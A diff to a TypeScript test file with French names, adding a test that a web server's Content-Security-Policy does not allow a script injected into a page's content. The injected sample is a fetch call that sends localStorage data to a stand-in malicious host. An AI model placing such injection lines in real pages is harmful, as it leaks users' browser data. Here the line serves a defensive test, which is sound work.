@@ -6,6 +6,10 @@ import http from 'node:http'
 import os from 'node:os'
 import path from 'node:path'
 
+import Fastify from 'fastify'
+
+import { PAGE_SANS_APPLICATION } from '../pages'
+import { enregistrerSite } from '../rendu/site'
 import { appeler, type Banc, connecter, demarrerBanc } from './banc'
 
 const SCRIPT = 'window.__essai = 1'
@@ -75,6 +79,36 @@ describe('en-têtes du site', () => {
       expect(politique).toContain("default-src 'self'")
     },
   )
+
+  it('un script glissé dans le contenu d’une page n’est pas dans sa politique', async () => {
+    const app = Fastify()
+    const site = await enregistrerSite(app, {
+      dossierWeb: web,
+      pageSansApplication: PAGE_SANS_APPLICATION,
+    })
+    const intrus = 'fetch("https://malveillant.example/?" + localStorage.length)'
+    app.get('/inseree', (requete, reponse) =>
+      site.servirPage(
+        requete,
+        reponse,
+        site.modele.replace(
+          '<div id="root"></div>',
+          `<div id="root"><script>${intrus}</script></div>`,
+        ),
+      ),
+    )
+    try {
+      const origine = await app.listen({ port: 0, host: '127.0.0.1' })
+      const reponse = await fetch(`${origine}/inseree`)
+      const politique = reponse.headers.get('content-security-policy') ?? ''
+      const empreinte = (code: string) => createHash('sha256').update(code).digest('base64')
+      expect(await reponse.text()).toContain(intrus)
+      expect(politique).toContain(`'sha256-${empreinte(SCRIPT)}'`)
+      expect(politique).not.toContain(`'sha256-${empreinte(intrus)}'`)
+    } finally {
+      await app.close()
+    }
+  })
 
   it('la page de l’application se revalide : 304 tant qu’elle n’a pas changé', async () => {
     const premiere = await lire('/favoris')
